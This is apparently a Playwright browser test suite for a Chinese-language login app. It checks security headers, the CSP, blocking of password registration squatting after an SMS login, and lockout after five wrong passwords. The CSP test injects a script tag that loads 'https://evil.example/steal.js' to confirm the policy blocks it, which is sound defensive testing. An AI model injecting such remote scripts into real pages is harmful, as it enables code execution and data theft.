// The app under the backend's security headers, and the CSP watch every browser test relies on.
import type { Page } from '@playwright/test';
import { expect, test, uniquePhone } from './fixtures.ts';

// Requesting cspViolations gives the test the list that the watch fills, so it can wait for an
// entry and then empty that same array in place.
test('serves the app with its security headers, and a refused script is caught by the watch', async ({ page, cspViolations }) => {
  const res = await page.goto('/');
  const headers = res!.headers();
  expect(headers).toMatchObject({
    'x-content-type-options': 'nosniff',
    'referrer-policy': 'strict-origin-when-cross-origin',
    'x-frame-options': 'DENY',
  });
  const csp = headers['content-security-policy']!;
  expect(csp).toContain("frame-ancestors 'none'");
  // The host includes the port, so the expected WebSocket source follows whatever address the
  // server under test is running on.
  expect(csp).toContain(`ws://${new URL(page.url()).host}`);
  await expect(page.locator('#login-screen')).toBeVisible();

  await page.evaluate(() => {
    const script = document.createElement('script');
    script.src = 'https://evil.example/steal.js';
    document.head.append(script);
  });
  // The violation arrives some time after the script element is appended, so the list is polled
  // rather than read once.
  await expect.poll(() => cspViolations.join('\n')).toContain('evil.example');
  // Provoked on purpose: the test's own end must not count it.
  cspViolations.length = 0;
});

/**
 * Only submits the form and leaves the outcome to the caller, because some callers expect a
 * refusal. The exact match matters: as a substring, '登 录' would also fit the SMS button '登 录 /
 * 自动注册'.
 */
async function passwordLogin(page: Page, phone: string, password: string, button: '注 册' | '登 录') {
  await page.getByPlaceholder('请输入手机号').fill(phone);
  await page.getByPlaceholder('请输入密码（至少 4 位）').fill(password);
  await page.getByRole('button', { name: button, exact: true }).click();
}

test("a stranger's password registration stops working once the phone's owner logs in by SMS code", async ({ page, context }) => {
  const phone = uniquePhone();
  await page.goto('/');
  await passwordLogin(page, phone, 'stranger-1', '注 册');
  await expect(page.locator('#toast')).toHaveText('✅ 注册成功');

  // The owner's phone in the same browser profile: without the stranger's stored login.
  await page.evaluate(() => localStorage.clear());
  // Pages of one context share localStorage, so the clearing above has to come before this page
  // loads.
  const owner = await context.newPage();
  try {
    await owner.goto(page.url());
    await owner.getByRole('tab', { name: '短信登录' }).click();
    await owner.getByPlaceholder('请输入手机号').fill(phone);
    await owner.locator('#lg-code-btn').click();
    // The code appears in the field without being typed here; waiting for six digits keeps the
    // login click from going out with an empty field.
    await expect(owner.getByPlaceholder('6 位短信验证码')).toHaveValue(/^\d{6}$/);
    await owner.getByRole('button', { name: '登 录 / 自动注册' }).click();
    await expect(owner.locator('#toast')).toHaveText('✅ 登录成功');
  } finally {
    await owner.close();
  }

  // The owner's login wrote to the same shared storage, so it is cleared again and the reload
  // starts the page without it.
  await page.evaluate(() => localStorage.clear());
  await page.reload();
  await passwordLogin(page, phone, 'stranger-1', '登 录');
  await expect(page.locator('#toast')).toHaveText('该账号未设置密码，请使用短信登录');
  // Registering again with a new password must fail too, or the stranger could take the number
  // back that way.
  await passwordLogin(page, phone, 'stranger-2', '注 册');
  await expect(page.locator('#toast')).toHaveText('该手机号已注册，请直接登录');
  // The login screen gets the class `gone` once a login succeeds, so its absence shows that
  // neither attempt got in.
  await expect(page.locator('#login-screen')).not.toHaveClass(/gone/);
});

test('after five wrong passwords the right one is refused with the wait, on the login screen', async ({ page }) => {
  const phone = uniquePhone();
  await page.goto('/');
  await passwordLogin(page, phone, 'right-one', '注 册');
  await expect(page.locator('#toast')).toHaveText('✅ 注册成功');
  await page.evaluate(() => localStorage.clear());
  await page.reload();
  // The passwords wrong-0 to wrong-4 each still get the ordinary error; the limit shows only on
  // the sixth attempt.
  for (let i = 0; i < 5; i++) {
    await passwordLogin(page, phone, `wrong-${i}`, '登 录');
    await expect(page.locator('#toast')).toHaveText('手机号或密码错误');
  }
  // This password is correct, so the refusal can only come from the earlier failures.
  await passwordLogin(page, phone, 'right-one', '登 录');
  await expect(page.locator('#toast')).toHaveText('密码错误次数过多，请15分钟后再试或使用验证码登录');
  await page.screenshot({ path: test.info().outputPath('locked.png') });
  await expect(page.locator('#login-screen')).not.toHaveClass(/gone/);
});
